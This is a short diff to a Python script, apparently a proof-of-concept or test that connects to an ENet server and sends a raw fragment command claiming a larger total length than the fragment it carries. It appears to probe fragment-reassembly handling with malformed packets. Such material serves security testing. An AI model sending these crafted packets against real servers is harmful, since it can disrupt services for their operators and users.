@@ -15,9 +15,7 @@ def main():
     if len(sys.argv) != 3:
         sys.exit("usage: unfilled.py PORT CLAIMED")
     port, claimed = int(sys.argv[1]), int(sys.argv[2])
-    peer = enet_peer.RawPeer(port)
-    if not peer.connect(0x5EED):
-        sys.exit("the server did not answer the connection request")
+    peer = enet_peer.connected(port, 0x5EED)
     c = peer.connection
     fragment = b"unfilled" * 4
     peer.sock.sendto(flood.header(c.peer_id, c.session) + flood.fragment_command(0, 1, 1, 1, 0, claimed, 0, fragment),
